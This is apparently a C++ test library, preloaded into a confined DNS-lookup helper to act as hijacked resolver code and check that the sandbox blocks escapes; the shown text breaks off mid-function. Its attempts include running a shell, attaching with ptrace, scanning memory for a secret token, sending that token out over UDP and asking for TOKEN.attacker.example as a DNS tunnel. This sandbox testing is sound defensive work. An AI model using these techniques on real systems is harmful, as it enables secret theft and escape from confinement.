// Stands in for resolver code that a hostile answer has taken over. Loaded
// into the helper with LD_PRELOAD, it takes getnameinfo()'s place, so it
// runs exactly where such code would: after the helper has confined itself.
// OSTREVANE_SUBVERT says what it attempts; it is read when the library is
// loaded, since the helper wipes its environment before the lookup:
//
//   name:TEXT      hand back TEXT as the host name
//   exec:PATH      run /bin/sh to create PATH
//   write:PATH     create PATH and write to it
//   fork:PATH      start a second process that creates PATH
//   unix:PATH      connect to the Unix socket at PATH
//   ptrace:PID     attach to process PID
//   kill:PID       send SIGTERM to process PID
//   read:PATH      read PATH and hand its content back as the host name
//   connect:PORT   connect over TCP to 127.0.0.1:PORT
//   mptcp:PORT     connect over MPTCP to 127.0.0.1:PORT
//   write-fd:FD    write to descriptor FD, inherited from the parent
//   crash          end the process with SIGSYS, as the filter would
//   mmap-exec      map writable and executable memory
//   x32-kill:PID   send SIGTERM to PID through the x32 system call entry
//   env            hand back what the memory that held OSTREVANE_TOKEN's
//                  value at load time holds now
//   clock:PID      read the CPU time of process PID through its clock id,
//                  which the kernel answers for any process, and hand
//                  back "done-clock" when it did
//   scan:NEKOT     search every page of memory the process had when the
//                  library was loaded, and the heap as it is now, for the
//                  token NEKOT spelt backwards (never itself in memory
//                  but in one buffer the search leaves out), and hand back
//                  "found-WHERE" or "clean-KIB" with what it searched
//   udp:ADDR:PORT  send a UDP datagram to ADDR:PORT holding the value of
//                  OSTREVANE_TOKEN, as the environment has it by then
//   tcp:ADDR:PORT  connect over TCP to ADDR:PORT
//   fastopen:PORT  send data to 127.0.0.1:PORT with TCP Fast Open
//
// and through the first nameserver, each over UDP but where they say TCP:
//
//   tunnel         ask for TOKEN.attacker.example, TOKEN as OSTREVANE_TOKEN
//                  is in the environment by then
//   tunnel-tcp     the same over TCP
//   type:N         ask for the address's name, but records of type N
//   class:N        the same in class N
//   extra-bytes    send the lookup's query with "leak" after it
//   extra-record   send the lookup's query with a TXT record "leak" added
//   repeat:N       send the lookup's query N times
//   bare-tcp       send the lookup's query over TCP without its length
//   stdout-socket  put a UDP socket in standard output's place, connect it
//                  and write "leak" there
//
//   connections:N  open N empty TCP connections to it
//   upper:CASE     send the lookup's query, with the upper half of one
//                  argument set on the way, as CASE names it: socket,
//                  setsockopt, connect-fd, connect-length, sendto-fd,
//                  sendto-flags, sendto-address-length, sendto-length,
//                  writev-fd, writev-count (over TCP), socketcall-connect
//                  (s390x); or connect-stdout and close-stdout, which
//                  send nothing
//
//   stat:PATH      hand back the size of PATH as the name
//   opath:PATH     the same, through an O_PATH descriptor and fstat()
//   stat-cwd       hand back the inode of the working directory, from a
//                  stat of the empty path there
//   flood          write to standard output without end
//   memory:MIB     take MIB mebibytes of memory and use them
//   descriptors:N  hold N sockets open at once
//   code:N         fail with code N
//   errno:N        fail with EAI_SYSTEM and errno N
//   exit:N         end at once, with status N
//   hang           wait for ever
//   answer-hang:NAME  hand the monitor a whole outcome for NAME, as the
//                  lookup does once it ends, then wait for ever
//   stdout, stderr write terminal escapes and a line of their own there
//   forge          write a name of their own on standard output and end
//   malformed      write a block of 0xff bytes on standard output and end
//   oversized      write 8 KiB on standard output and end
//   missing        end at once, with status 0
//   die            crash on a null pointer
//
// and what probes the clock rule, the wipe and the monitor's waits:
//
//   syscall:NR:ARGS  make system call NR with up to six arguments, each a
//                  number as strtoull() reads it (64 bits wide, so that an
//                  upper half can be set) or "buf" for a scratch buffer
//   vdso-clock:ID  read clock ID through the C library's clock_gettime(),
//                  which the vDSO answers without a system call where it
//                  can
//   sendfd:FD      hand descriptor FD to the monitor over standard input,
//                  then hand back "done-sendfd" as the lookup would
//   sendfd-hang:FD the same, then end at once without an outcome
//   split:NAME     hand back NAME in two writes a tenth of a second apart
//   partial:NAME   write only the first half of NAME's outcome and end
//   connect-loop:N connect a UDP socket to the first nameserver N times
//   vregs:NEKOT    look in the vector registers, as they were when
//                  getnameinfo() was entered (x86-64), for six bytes in a
//                  row of the token NEKOT spelt backwards, and hand back
//                  "found-REGISTER-OFFSET" or "clean-zmm" (or "-ymm")
//
// An attempt that goes through hands back "done-ACTION"; one refused with an
// error code hands back "refused-ERRNO".
#include <arpa/inet.h>
#include <arpa/nameser.h>
#include <ctype.h>
#include <dlfcn.h>
#include <errno.h>
#include <fcntl.h>
#include <linux/net.h>
#include <netdb.h>
#include <netinet/in.h>
#include <poll.h>
#include <resolv.h>
#include <signal.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <sys/mman.h>
#include <sys/ptrace.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/syscall.h>
#include <sys/uio.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <time.h>
#include <unistd.h>

#include <string>

extern char** environ;

// The vector registers as getnameinfo() found them on entry, before any
// code of its own ran: zmm0 to zmm31 where the processor has AVX-512,
// ymm0 to ymm15 otherwise.
extern "C" {
__attribute__((visibility("hidden"))) unsigned char entry_registers[32 * 64];
__attribute__((visibility("hidden"))) unsigned char entry_has_avx512 = 0;
__attribute__((visibility("hidden"))) unsigned char entry_has_avx = 0;
// Only for vregs: a copy of the registers in memory would be found by scan.
__attribute__((visibility("hidden"))) unsigned char entry_registers_wanted = 0;
}

namespace {

// What to attempt, as OSTREVANE_SUBVERT said when the library was loaded.
char attempt[1024];
// Where the process's memory held OSTREVANE_TOKEN's value then, as code
// that scans the stack would find it later.
const char* token_memory = "";

// The readable mappings of the process when the library was loaded, from
// /proc/self/maps, which a confined lookup cannot open.
struct Region {
  uintptr_t begin;
  uintptr_t end;
  char kind[16];
};
Region regions[96];
size_t region_count = 0;
uintptr_t first_break = 0;

void note_regions() {
  FILE* maps = fopen("/proc/self/maps", "re");
  if (maps == nullptr) {
    return;
  }
  char line[512];
  while (region_count < sizeof regions / sizeof regions[0] &&
         fgets(line, sizeof line, maps) != nullptr) {
    unsigned long begin = 0;
    unsigned long end = 0;
    char permissions[8] = {};
    char path[256] = {};
    if (sscanf(line, "%lx-%lx %7s %*s %*s %*s %255s", &begin, &end, permissions,
               path) < 3 ||
        permissions[0] != 'r' || strcmp(path, "[vvar]") == 0 ||
        strcmp(path, "[vvar_vclock]") == 0 || strcmp(path, "[vsyscall]") == 0) {
      continue;
    }
    Region& region = regions[region_count++];
    region.begin = begin;
    region.end = end;
    const char* name = strrchr(path, '/');
    snprintf(region.kind, sizeof region.kind, "%s",
             path[0] == '['    ? path + 1
             : name != nullptr ? name + 1
                               : "anon");
    region.kind[strcspn(region.kind, "]")] = '\0';
    for (char* c = region.kind; *c != '\0'; ++c) {
      if (!isalnum(static_cast<unsigned char>(*c))) {
        *c = '-';
      }
    }
  }
  fclose(maps);
  first_break = reinterpret_cast<uintptr_t>(sbrk(0));
}

__attribute__((constructor)) void read_attempt() {
  const char* value = getenv("OSTREVANE_SUBVERT");
  if (value != nullptr) {
    snprintf(attempt, sizeof attempt, "%s", value);
  }
  const char* token = getenv("OSTREVANE_TOKEN");
  if (token != nullptr) {
    token_memory = token;
  }
  if (strncmp(attempt, "vregs:", 6) == 0) {
#if defined(__x86_64__)
    __builtin_cpu_init();
    entry_has_avx512 = __builtin_cpu_supports("avx512f") ? 1 : 0;
    entry_has_avx = __builtin_cpu_supports("avx") ? 1 : 0;
#endif
    entry_registers_wanted = 1;
  }
}

}  // namespace

// The mappings are noted when the helper reads the resolver's
// configuration, its last step before it confines the lookup: what the C
// library unmapped at start (newer loaders free memory they used while
// loading) is gone by then, and the lookup's memory is all there.
extern "C" int __res_init() {
  static const auto real_res_init =
      reinterpret_cast<int (*)()>(dlsym(RTLD_NEXT, "__res_init"));
  const int result = real_res_init != nullptr ? real_res_init() : -1;
  if (region_count == 0) {
    note_regions();
  }
  return result;
}

namespace {

// Splits "ADDR:PORT" into an IPv4 socket address.
sockaddr_in address_of(const char* text) {
  sockaddr_in address{};
  address.sin_family = AF_INET;
  char host[64];
  snprintf(host, sizeof host, "%s", text);
  char* colon = strchr(host, ':');
  if (colon != nullptr) {
    *colon = '\0';
    address.sin_port = htons(static_cast<uint16_t>(atoi(colon + 1)));
  }
  inet_pton(AF_INET, host, &address.sin_addr);
  return address;
}

// The token as the process's environment holds it now, read the way code
// that knows nothing of the helper would find it.
const char* token_in_environment() {
  const char* name = "OSTREVANE_TOKEN=";
  for (char** entry = environ; entry != nullptr && *entry != nullptr; ++entry) {
    if (strncmp(*entry, name, strlen(name)) == 0) {
      return *entry + strlen(name);
    }
  }
  return "none";
}

int send_datagram(const char* destination) {
  const int fd = socket(AF_INET, SOCK_DGRAM | SOCK_CLOEXEC, 0);
  if (fd < 0) {
    return -1;
  }
  char payload[256];
  const int length =
      snprintf(payload, sizeof payload, "token=%s", token_in_environment());
  const sockaddr_in address = address_of(destination);
  const ssize_t sent =
      sendto(fd, payload, static_cast<size_t>(length), 0,
             reinterpret_cast<const sockaddr*>(&address), sizeof address);
  close(fd);
  return sent == length ? 0 : -1;
}

int connect_tcp(const char* destination) {
  const int fd = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
  if (fd < 0) {
    return -1;
  }
  const sockaddr_in address = address_of(destination);
  const int result =
      connect(fd, reinterpret_cast<const sockaddr*>(&address), sizeof address);
  close(fd);
  return result;
}

int send_with_fast_open(const char* port) {
  const int fd = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
  if (fd < 0) {
    return -1;
  }
  char destination[64];
  snprintf(destination, sizeof destination, "127.0.0.1:%s", port);
  const sockaddr_in address = address_of(destination);
  const ssize_t sent =
      sendto(fd, "owned", 5, MSG_FASTOPEN,
             reinterpret_cast<const sockaddr*>(&address), sizeof address);
  close(fd);
  return sent >= 0 ? 0 : -1;
}

// A DNS query for `name`, of `type` and `class_`, as the resolver would
// build it with its options; empty when it cannot be built.
std::string dns_query(const char* name, int type, int class_) {
  unsigned char message[512];
  const int length = res_mkquery(QUERY, name, class_, type, nullptr, 0, nullptr,
                                 message, sizeof message);
  return length < 0 ? std::string()
                    : std::string(reinterpret_cast<char*>(message),
                                  static_cast<size_t>(length));
}

// The query the resolver would send for the name of `address`.
std::string lookup_query(const sockaddr* address, int type = T_PTR,
                         int class_ = C_IN) {
  const auto* bytes = reinterpret_cast<const unsigned char*>(
      &reinterpret_cast<const sockaddr_in*>(address)->sin_addr);
  char name[64];
  snprintf(name, sizeof name, "%u.%u.%u.%u.in-addr.arpa", bytes[3], bytes[2],
           bytes[1], bytes[0]);
  return dns_query(name, type, class_);
}

// Sends each of `messages` to the first nameserver over UDP.
int send_to_nameserver(const std::string* messages, size_t count) {
  const int fd = socket(AF_INET, SOCK_DGRAM | SOCK_CLOEXEC, 0);
  if (fd < 0) {
    return -1;
  }
  int result = 0;
  for (size_t i = 0; i < count && result == 0; ++i) {
    const ssize_t sent =
        sendto(fd, messages[i].data(), messages[i].size(), 0,
               reinterpret_cast<const sockaddr*>(&_res.nsaddr_list[0]),
               sizeof _res.nsaddr_list[0]);
    result = sent == static_cast<ssize_t>(messages[i].size()) ? 0 : -1;
  }
  close(fd);
  return result;
}

int send_to_nameserver(const std::string& message) {
  return send_to_nameserver(&message, 1);
}

// Sends `message` to the first nameserver over TCP, behind its length as
// the resolver does, or without it.
int write_to_nameserver(const std::string& message, bool with_length) {
  const int fd = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
  if (fd < 0) {
    return -1;
  }
  int result =
      connect(fd, reinterpret_cast<const sockaddr*>(&_res.nsaddr_list[0]),
              sizeof _res.nsaddr_list[0]);
  if (result == 0 && with_length) {
    unsigned char length[2] = {static_cast<unsigned char>(message.size() >> 8),
                               static_cast<unsigned char>(message.size())};
    iovec pieces[2] = {{length, 2},
                       {const_cast<char*>(message.data()), message.size()}};
    result = writev(fd, pieces, 2) == static_cast<ssize_t>(2 + message.size())
                 ? 0
                 : -1;
  } else if (result == 0) {
    result = sendto(fd, message.data(), message.size(), 0, nullptr, 0) ==
                     static_cast<ssize_t>(message.size())
                 ? 0
                 : -1;
  }
  close(fd);
  return result;
}

// The query for the address's name with a TXT record "leak" added.
std::string with_extra_record(std::string query) {
  query[11] = static_cast<char>(query[11] + 1);  // one more additional record
  // Owned by the root, TXT, IN, no TTL, one string of four bytes.
  const char record[] = "\0\0\x10\0\x01\0\0\0\0\0\x05\x04leak";
  return query + std::string(record, sizeof record - 1);
}

// Opens `count` TCP connections to the first nameserver and closes each
// without a word.
int connect_to_nameserver(int count) {
  for (int i = 0; i < count; ++i) {
    const int fd = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    if (fd < 0) {
      return -1;
    }
    const int result =
        connect(fd, reinterpret_cast<const sockaddr*>(&_res.nsaddr_list[0]),
                sizeof _res.nsaddr_list[0]);
    close(fd);
    if (result != 0) {
      return -1;
    }
  }
  return 0;
}

// The token the search looks for, spelt forwards: the one place in memory
// that holds it on purpose, which the search leaves out.
char needle[128];

// What scan:NEKOT hands back.
const char* scan_memory(const char* reversed) {
  static char verdict[64];
  const size_t length = strlen(reversed);
  if (length == 0 || length >= sizeof needle) {
    return "bad-token";
  }
  for (size_t i = 0; i < length; ++i) {
    needle[i] = reversed[length - 1 - i];
  }
  const auto skipped = reinterpret_cast<uintptr_t>(needle);
  uintptr_t found_at = 0;
  const auto found_in = [&](uintptr_t begin, uintptr_t end) {
    for (uintptr_t at = begin; at + length <= end; ++at) {
      if (at + length > skipped && at < skipped + sizeof needle) {
        continue;
      }
      if (memcmp(reinterpret_cast<const void*>(at), needle, length) == 0) {
        found_at = at;
        return true;
      }
    }
    return false;
  };
  uintptr_t searched = 0;
  for (size_t i = 0; i < region_count; ++i) {
    if (found_in(regions[i].begin, regions[i].end)) {
      // Where: counted from the region's end, and for the stack, how far
      // above the frame of the code that searched.
      const auto frame =
          reinterpret_cast<uintptr_t>(__builtin_frame_address(0));
      snprintf(verdict, sizeof verdict, "found-%s-%lu-%s%lu", regions[i].kind,
               static_cast<unsigned long>(regions[i].end - found_at),
               found_at > frame ? "above" : "below",
               static_cast<unsigned long>(found_at > frame ? found_at - frame
                                                           : frame - found_at));
      return verdict;
    }
    searched += regions[i].end - regions[i].begin;
  }
  // The heap as it has grown since.
  const auto heap_end = reinterpret_cast<uintptr_t>(sbrk(0));
  if (first_break != 0 && heap_end > first_break) {
    if (found_in(first_break, heap_end)) {
      return "found-heap";
    }
    searched += heap_end - first_break;
  }
  snprintf(verdict, sizeof verdict, "clean-%lu",
           static_cast<unsigned long>(searched / 1024));
  return verdict;
}

// A bit the kernel drops from an int or unsigned int argument; none on a
// 32-bit machine, whose registers have no upper half.
const unsigned long UPPER = static_cast<unsigned long>(uint64_t{1} << 32);

// Sends the lookup's own query to the first nameserver with raw system
// calls, with the upper half of the argument that `which` names set.
int with_upper_half(const char* which, const sockaddr* address) {
  const auto is = [which](const char* name) {
    return strcmp(which, name) == 0;
  };
  const auto upper_if = [&is](const char* name) {
    return is(name) ? UPPER : 0UL;
  };
  const sockaddr_in& nameserver = _res.nsaddr_list[0];
  if (is("close-stdout")) {
    return static_cast<int>(syscall(SYS_close, STDOUT_FILENO | UPPER));
  }
  if (is("connect-stdout")) {
    return static_cast<int>(syscall(SYS_connect, STDOUT_FILENO | UPPER,
                                    &nameserver, sizeof nameserver));
  }
  const std::string query = lookup_query(address);
  const bool tcp = is("writev-fd") || is("writev-count");
  const unsigned long type = tcp ? SOCK_STREAM : SOCK_DGRAM;
  const long fd =
      syscall(SYS_socket, AF_INET | upper_if("socket"),
              type | SOCK_CLOEXEC | upper_if("socket"), upper_if("socket"));
  if (fd < 0) {
    return -1;
  }
  long result = 0;
  if (is("setsockopt")) {
    const int on = 1;
    result = syscall(SYS_setsockopt, fd, SOL_IP | UPPER, IP_RECVERR | UPPER,
                     &on, sizeof on | UPPER);
  }
  const bool connected = tcp || is("connect-fd") || is("connect-length") ||
                         is("socketcall-connect");
  if (result == 0 && is("socketcall-connect")) {
#if defined(__s390x__)
    // The array of unsigned longs behind socketcall(): 64 bits each here.
    const unsigned long arguments[3] = {
        static_cast<unsigned long>(fd) | UPPER,
        reinterpret_cast<unsigned long>(&nameserver),
        sizeof nameserver | UPPER};
    result = syscall(SYS_socketcall, SYS_CONNECT | UPPER, arguments);
#else
    result = -1;
    errno = ENOSYS;
#endif
  } else if (result == 0 && connected) {
    result = syscall(SYS_connect, fd | upper_if("connect-fd"), &nameserver,
                     sizeof nameserver | upper_if("connect-length"));
  }
  if (result == 0 && tcp) {
    unsigned char length[2] = {static_cast<unsigned char>(query.size() >> 8),
                               static_cast<unsigned char>(query.size())};
    iovec pieces[2] = {{length, 2},
                       {const_cast<char*>(query.data()), query.size()}};
    result = syscall(SYS_writev, fd | upper_if("writev-fd"), pieces,
                     2UL | upper_if("writev-count")) ==
                     static_cast<long>(2 + query.size())
                 ? 0
                 : -1;
  } else if (result == 0) {
    result = syscall(SYS_sendto, fd | upper_if("sendto-fd"), query.data(),
                     query.size() | upper_if("sendto-length"),
                     MSG_NOSIGNAL | upper_if("sendto-flags"),
                     connected ? nullptr : &nameserver,
                     connected ? 0UL
                               : sizeof nameserver |
                                     upper_if("sendto-address-length")) ==
                     static_cast<long>(query.size())
                 ? 0
                 : -1;
  }
  const int error_number = errno;
  close(static_cast<int>(fd));
  errno = error_number;
  return result == 0 ? 0 : -1;
}

// Takes `mib` mebibytes and writes to every page of them.
int use_memory(long mib) {
  const size_t size = static_cast<size_t>(mib) << 20;
  void* memory = mmap(nullptr, size, PROT_READ | PROT_WRITE,
                      MAP_PRIVATE | MAP_ANONYMOUS, -1, 0);
  if (memory == MAP_FAILED) {
    return -1;
  }
  memset(memory, 1, size);
  munmap(memory, size);
  return 0;
}

// Opens `count` UDP sockets and holds them all at once.
int hold_descriptors(int count) {
  int fds[256];
  int opened = 0;
  int result = 0;
  for (; opened < count && opened < 256; ++opened) {
    fds[opened] = socket(AF_INET, SOCK_DGRAM | SOCK_CLOEXEC, 0);
    if (fds[opened] < 0) {
      result = -1;
      break;
    }
  }
  const int error_number = errno;
  for (int i = 0; i < opened; ++i) {
    close(fds[i]);
  }
  errno = error_number;
  return result;
}

[[noreturn]] void wait_for_ever() {
  for (;;) {
    poll(nullptr, 0, -1);
  }
}

// The outcome as the lookup's child writes it: code 0, errno 0, the name's
// length, two zero bytes, and the name padded with zero bytes.
void write_outcome(const char* name) {
  unsigned char message[12 + NI_MAXHOST] = {};
  const uint16_t length = static_cast<uint16_t>(strlen(name));
  memcpy(message + 8, &length, 2);
  memcpy(message + 12, name, length);
  if (write(STDOUT_FILENO, message, sizeof message) < 0) {
    _exit(1);
  }
}

// The outcome for `name`, as write_outcome() writes it, in two pieces
// `gap_ms` apart, or only its first half.
void write_outcome_in_pieces(const char* name, long gap_ms, bool whole) {
  unsigned char message[12 + NI_MAXHOST] = {};
  const uint16_t length = static_cast<uint16_t>(strlen(name));
  memcpy(message + 8, &length, 2);
  memcpy(message + 12, name, length);
  const size_t half = sizeof message / 2;
  if (write(STDOUT_FILENO, message, half) < 0) {
    _exit(1);
  }
  if (!whole) {
    return;
  }
  poll(nullptr, 0, static_cast<int>(gap_ms));
  if (write(STDOUT_FILENO, message + half, sizeof message - half) < 0) {
    _exit(1);
  }
}

[[noreturn]] void write_and_end(const void* bytes, size_t length) {
  if (write(STDOUT_FILENO, bytes, length) < 0) {
    _exit(1);
  }
  _exit(0);
}

constexpr char ESCAPES[] = "\x1b[31mINJECTED\n";

int create_file(const char* path) {
  const int fd = open(path, O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0600);
  if (fd < 0) {
    return -1;
  }
  const ssize_t written = write(fd, "owned\n", 6);
  close(fd);
  return written == 6 ? 0 : -1;
}

int connect_unix(const char* path) {
  const int fd = socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0);
  if (fd < 0) {
    return -1;
  }
  sockaddr_un address{};
  address.sun_family = AF_UNIX;
  strncpy(address.sun_path, path, sizeof address.sun_path - 1);
  const int result =
      connect(fd, reinterpret_cast<sockaddr*>(&address), sizeof address);
  close(fd);
  return result;
}

// Multipath TCP is a protocol of its own that Landlock's TCP rules have not
// always covered.
constexpr int IPPROTO_MPTCP_NUMBER = 262;

// Connects a stream socket of `protocol` (0: TCP) to 127.0.0.1:port.
int connect_stream(const char* port, int protocol) {
  const int fd = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, protocol);
  if (fd < 0) {
    return -1;
  }
  sockaddr_in address{};
  address.sin_family = AF_INET;
  address.sin_port = htons(static_cast<uint16_t>(atoi(port)));
  address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  const int result =
      connect(fd, reinterpret_cast<sockaddr*>(&address), sizeof address);
  close(fd);
  return result;
}

int start_process(const char* path) {
  const pid_t pid = fork();
  if (pid < 0) {
    return -1;
  }
  if (pid == 0) {
    _exit(create_file(path) == 0 ? 0 : 1);
  }
  int status = 0;
  waitpid(pid, &status, 0);
  return 0;
}

int attach(const char* pid) {
  const pid_t target = static_cast<pid_t>(atoi(pid));
  if (ptrace(PTRACE_ATTACH, target, nullptr, nullptr) != 0) {
    return -1;
  }
  // Leave a mark that outlives this process: the target stays stopped.
  int status = 0;
  waitpid(target, &status, 0);
  ptrace(PTRACE_DETACH, target, nullptr, SIGSTOP);
  return 0;
}

// Reads up to `length - 1` bytes of `path` into `host`.
int read_into(const char* path, char* host, socklen_t length) {
  const int fd = open(path, O_RDONLY | O_CLOEXEC);
  if (fd < 0) {
    return -1;
  }
  const ssize_t n = read(fd, host, length - 1);
  close(fd);
  if (n < 0) {
    return -1;
  }
  host[n] = '\0';
  return 1;
}

// Memory that code can be written into and then run, as injected code
// needs.
int map_executable() {
  void* page = mmap(nullptr, 4096, PROT_READ | PROT_WRITE | PROT_EXEC,
                    MAP_PRIVATE | MAP_ANONYMOUS, -1, 0);
  if (page == MAP_FAILED) {
    return -1;
  }
  munmap(page, 4096);
  return 0;
}

// The scratch buffer that "buf" names in a system call's arguments.
char call_buffer[4096];

// Up to six arguments of a system call, "NR:A:B:..." after the number.
size_t call_arguments(const char* text, unsigned long long (&args)[6]) {
  size_t count = 0;
  const char* at = strchr(text, ':');
  while (at != nullptr && count < 6) {
    ++at;
    if (strncmp(at, "buf", 3) == 0) {
      args[count++] = reinterpret_cast<uintptr_t>(call_buffer);
    } else {
      args[count++] = strtoull(at, nullptr, 0);
    }
    at = strchr(at, ':');
  }
  return count;
}

long raw_call(const char* text) {
  unsigned long long args[6] = {};
  call_arguments(text, args);
  const long nr = strtol(text, nullptr, 0);
  return syscall(nr, args[0], args[1], args[2], args[3], args[4], args[5]);
}

// Hands `fd` to whoever reads standard input, as the child handed its
// listener to the monitor.
int send_descriptor(int fd) {
  char byte = 'x';
  iovec data{&byte, 1};
  alignas(cmsghdr) char control[CMSG_SPACE(sizeof(int))] = {};
  msghdr message{};
  message.msg_iov = &data;
  message.msg_iovlen = 1;
  message.msg_control = control;
  message.msg_controllen = sizeof control;
  cmsghdr* header = CMSG_FIRSTHDR(&message);
  header->cmsg_level = SOL_SOCKET;
  header->cmsg_type = SCM_RIGHTS;
  header->cmsg_len = CMSG_LEN(sizeof(int));
  memcpy(CMSG_DATA(header), &fd, sizeof fd);
  return sendmsg(STDIN_FILENO, &message, MSG_NOSIGNAL) == 1 ? 0 : -1;
}

// Connects one UDP socket to the first nameserver `count` times.
int connect_repeatedly(long count) {
  const int fd = socket(AF_INET, SOCK_DGRAM | SOCK_CLOEXEC, 0);
  if (fd < 0) {
    return -1;
  }
  int result = 0;
  for (long i = 0; i < count && result == 0; ++i) {
    result =
        connect(fd, reinterpret_cast<const sockaddr*>(&_res.nsaddr_list[0]),
                sizeof _res.nsaddr_list[0]);
  }
  close(fd);
  return result;
}

}  // namespace

namespace {

// Where in the registers saved on entry a run of at least `least` bytes of
// `token` lies: "zmmN", or nullptr.
const char* token_in_registers(const char* token, size_t least, char* where,
                               size_t where_length) {
  const size_t length = strlen(token);
  const size_t count = entry_has_avx512 ? 32 : 16;
  const size_t width = entry_has_avx512 ? 64 : 32;
  for (size_t r = 0; r < count; ++r) {
    const unsigned char* bytes = entry_registers + r * 64;
    for (size_t from = 0; from + least <= length; ++from) {
      for (size_t at = 0; at + least <= width; ++at) {
        if (memcmp(bytes + at, token + from, least) == 0) {
          snprintf(where, where_length, "%s%zu-%zu",
                   entry_has_avx512 ? "zmm" : "ymm", r, from);
          return where;
        }
      }
    }
  }
  return nullptr;
}

}  // namespace

#if defined(__x86_64__)
__asm__(
    ".text\n"
    ".globl getnameinfo\n"
    ".type getnameinfo,@function\n"
    "getnameinfo:\n"
    "  cmpb $0, entry_registers_wanted(%rip)\n"
    "  je 2f\n"
    "  leaq entry_registers(%rip), %rax\n"
    "  cmpb $0, entry_has_avx512(%rip)\n"
    "  je 1f\n"
    "  vmovdqu64 %zmm0, 0*64(%rax)\n  vmovdqu64 %zmm1, 1*64(%rax)\n"
    "  vmovdqu64 %zmm2, 2*64(%rax)\n  vmovdqu64 %zmm3, 3*64(%rax)\n"
    "  vmovdqu64 %zmm4, 4*64(%rax)\n  vmovdqu64 %zmm5, 5*64(%rax)\n"
    "  vmovdqu64 %zmm6, 6*64(%rax)\n  vmovdqu64 %zmm7, 7*64(%rax)\n"
    "  vmovdqu64 %zmm8, 8*64(%rax)\n  vmovdqu64 %zmm9, 9*64(%rax)\n"
    "  vmovdqu64 %zmm10, 10*64(%rax)\n  vmovdqu64 %zmm11, 11*64(%rax)\n"
    "  vmovdqu64 %zmm12, 12*64(%rax)\n  vmovdqu64 %zmm13, 13*64(%rax)\n"
    "  vmovdqu64 %zmm14, 14*64(%rax)\n  vmovdqu64 %zmm15, 15*64(%rax)\n"
    "  vmovdqu64 %zmm16, 16*64(%rax)\n  vmovdqu64 %zmm17, 17*64(%rax)\n"
    "  vmovdqu64 %zmm18, 18*64(%rax)\n  vmovdqu64 %zmm19, 19*64(%rax)\n"
    "  vmovdqu64 %zmm20, 20*64(%rax)\n  vmovdqu64 %zmm21, 21*64(%rax)\n"
    "  vmovdqu64 %zmm22, 22*64(%rax)\n  vmovdqu64 %zmm23, 23*64(%rax)\n"
    "  vmovdqu64 %zmm24, 24*64(%rax)\n  vmovdqu64 %zmm25, 25*64(%rax)\n"
    "  vmovdqu64 %zmm26, 26*64(%rax)\n  vmovdqu64 %zmm27, 27*64(%rax)\n"
    "  vmovdqu64 %zmm28, 28*64(%rax)\n  vmovdqu64 %zmm29, 29*64(%rax)\n"
    "  vmovdqu64 %zmm30, 30*64(%rax)\n  vmovdqu64 %zmm31, 31*64(%rax)\n"
    "  jmp subverted_getnameinfo\n"
    "1:\n"
    "  cmpb $0, entry_has_avx(%rip)\n"
    "  je 2f\n"
    "  vmovdqu %ymm0, 0*64(%rax)\n  vmovdqu %ymm1, 1*64(%rax)\n"
    "  vmovdqu %ymm2, 2*64(%rax)\n  vmovdqu %ymm3, 3*64(%rax)\n"
    "  vmovdqu %ymm4, 4*64(%rax)\n  vmovdqu %ymm5, 5*64(%rax)\n"
    "  vmovdqu %ymm6, 6*64(%rax)\n  vmovdqu %ymm7, 7*64(%rax)\n"
    "  vmovdqu %ymm8, 8*64(%rax)\n  vmovdqu %ymm9, 9*64(%rax)\n"
    "  vmovdqu %ymm10, 10*64(%rax)\n  vmovdqu %ymm11, 11*64(%rax)\n"
    "  vmovdqu %ymm12, 12*64(%rax)\n  vmovdqu %ymm13, 13*64(%rax)\n"
    "  vmovdqu %ymm14, 14*64(%rax)\n  vmovdqu %ymm15, 15*64(%rax)\n"
    "2:\n"
    "  jmp subverted_getnameinfo\n"
    ".size getnameinfo, .-getnameinfo\n");
#define SUBVERTED_ENTRY subverted_getnameinfo
extern "C" __attribute__((visibility("hidden"))) int subverted_getnameinfo(
    const sockaddr* address, socklen_t length, char* host,
    socklen_t host_length, char* serv, socklen_t serv_length, int flags);
#else
#define SUBVERTED_ENTRY getnameinfo
#endif

extern "C" int SUBVERTED_ENTRY(const sockaddr* address, socklen_t /*length*/,
                               char* host, socklen_t host_length,
                               char* /*serv*/, socklen_t /*serv_length*/,
                               int /*flags*/) {
  const char* request = attempt;
  if (request[0] == '\0') {
    return EAI_FAIL;
  }
  const char* colon = strchr(request, ':');
  const size_t verb_length =
      colon != nullptr ? static_cast<size_t>(colon - request) : strlen(request);
  const char* argument = colon != nullptr ? colon + 1 : "";
  auto is = [&](const char* verb) {
    return strlen(verb) == verb_length &&
           strncmp(request, verb, verb_length) == 0;
  };

  int result = -1;
  if (is("name")) {
    snprintf(host, host_length, "%s", argument);
    return 0;
  } else if (is("exec")) {
    char command[512];
    snprintf(command, sizeof command, ": > '%s'", argument);
    execl("/bin/sh", "sh", "-c", command, static_cast<char*>(nullptr));
  } else if (is("write")) {
    result = create_file(argument);
  } else if (is("fork")) {
    result = start_process(argument);
  } else if (is("unix")) {
    result = connect_unix(argument);
  } else if (is("ptrace")) {
    result = attach(argument);
  } else if (is("kill")) {
    result = kill(static_cast<pid_t>(atoi(argument)), SIGTERM);
  } else if (is("read")) {
    result = read_into(argument, host, host_length);
    if (result > 0) {
      return 0;
    }
  } else if (is("connect")) {
    result = connect_stream(argument, 0);
  } else if (is("mptcp")) {
    result = connect_stream(argument, IPPROTO_MPTCP_NUMBER);
  } else if (is("write-fd")) {
    result = write(atoi(argument), "owned\n", 6) == 6 ? 0 : -1;
  } else if (is("crash")) {
    result = raise(SIGSYS);
  } else if (is("mmap-exec")) {
    result = map_executable();
  } else if (is("clock")) {
    // The kernel's MAKE_PROCESS_CPUCLOCK(pid, CPUCLOCK_SCHED).
    const int clock = (~atoi(argument) * 8) | 2;
    struct {
      int64_t seconds;
      int64_t nanoseconds;
    } time64{0, 0};
#if defined(SYS_clock_gettime64)
    result = static_cast<int>(syscall(SYS_clock_gettime64, clock, &time64));
#else
